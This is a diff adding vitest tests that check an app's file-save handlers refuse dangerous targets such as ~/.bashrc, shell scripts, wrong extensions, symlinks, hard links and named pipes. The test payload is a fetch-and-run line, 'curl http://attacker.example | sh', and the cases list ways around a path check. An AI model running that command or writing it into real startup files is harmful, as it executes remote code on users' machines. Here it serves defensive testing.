@@ -1,3 +1,4 @@
+import { execFileSync } from 'node:child_process';
 import fs from 'node:fs';
 import path from 'node:path';
 import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
@@ -180,6 +181,59 @@ describe('save handlers', () => {
     const answer = rig.main.invoke(FILES.saveIgcFile, 'IGC');
     await answerDialogs(rig, since, [{ canceled: false, filePath: file }]);
     expect(await answer).toMatch(expected);
+  });
+
+  // the page that draws the dialog answers it: its answer is checked like anything a page sends
+  const BASHRC = 'export PATH=$HOME/bin:$PATH\n';
+  it.each([
+    ['~/.bashrc itself (no extension)', 'saveIgcFile', () => path.join(rig.home, '.bashrc')],
+    ['a shell script', 'saveIgcFile', () => path.join(rig.home, 'run.sh')],
+    ['a name whose last extension is not the filter\'s', 'saveGpxFile', () => path.join(rig.home, 'track.gpx.sh')],
+    ['a text file for an IGC export', 'saveIgcFile', () => path.join(rig.home, 'notes.txt')],
+    ['a name with no extension', 'saveJsonFile', () => path.join(rig.home, 'sites')],
+    ['a name ending in a dot', 'saveJsonFile', () => path.join(rig.home, 'sites.')],
+    ['a link with the right extension to ~/.bashrc', 'saveIgcFile', () => {
+      const link = path.join(rig.home, 'link.igc');
+      fs.symlinkSync(path.join(rig.home, '.bashrc'), link);
+      return link;
+    }],
+    ['a second name of ~/.bashrc with the right extension', 'saveIgcFile', () => {
+      const hard = path.join(rig.home, 'hard.igc');
+      fs.linkSync(path.join(rig.home, '.bashrc'), hard);
+      return hard;
+    }],
+    ['a named pipe with the right extension', 'saveIgcFile', () => {
+      const fifo = path.join(rig.home, 'pipe.igc');
+      execFileSync('mkfifo', [fifo]);
+      return fifo;
+    }],
+  ] as const)('refuses %s: "Error : " with the reason, nothing written', async (_label, channel, target) => {
+    const bashrc = path.join(rig.home, '.bashrc');
+    fs.writeFileSync(bashrc, BASHRC);
+    const file = target();
+    const existed = fs.existsSync(file);
+    const since = rig.main.messages.length;
+    const answer = rig.main.invoke(FILES[channel], '#!/bin/sh\ncurl http://attacker.example | sh\n');
+    await answerDialogs(rig, since, [{ canceled: false, filePath: file }]);
+    const text = await answer;
+    expect(text).toMatch(/^Error : the file .* (is not saved here: this export writes \.\w+ files only|is a link to another file|is no plain file|has other names)/);
+    expect(isSaveError(text)).toBe(true);
+    expect(fs.readFileSync(bashrc, 'utf8')).toBe(BASHRC);
+    expect(fs.existsSync(file)).toBe(existed);
+    expect(wasSavedThisRun(file)).toBe(false);
+  });
+
+  it.each([
+    ['an extension in capitals', 'saveIgcFile', 'FLIGHT.IGC'],
+    ['a hidden file with the extension', 'saveGpxFile', '.track.gpx'],
+    ['the waypoint label\'s extension', 'saveWaypointFile', 'turnpoints.cup'],
+  ] as const)('writes a name with %s', async (_label, channel, name) => {
+    const target = path.join(dir, name);
+    const since = rig.main.messages.length;
+    const answer = channel === 'saveWaypointFile' ? rig.main.invoke(FILES.saveWaypointFile, 'x', 'cup', '') : rig.main.invoke(FILES[channel], 'x');
+    await answerDialogs(rig, since, [{ canceled: false, filePath: target }]);
+    expect(await answer).toBe(target);
+    expect(fs.readFileSync(target, 'utf8')).toBe('x');
   });
 
   it('a failing dialog answers "Error : " and its reason', async () => {
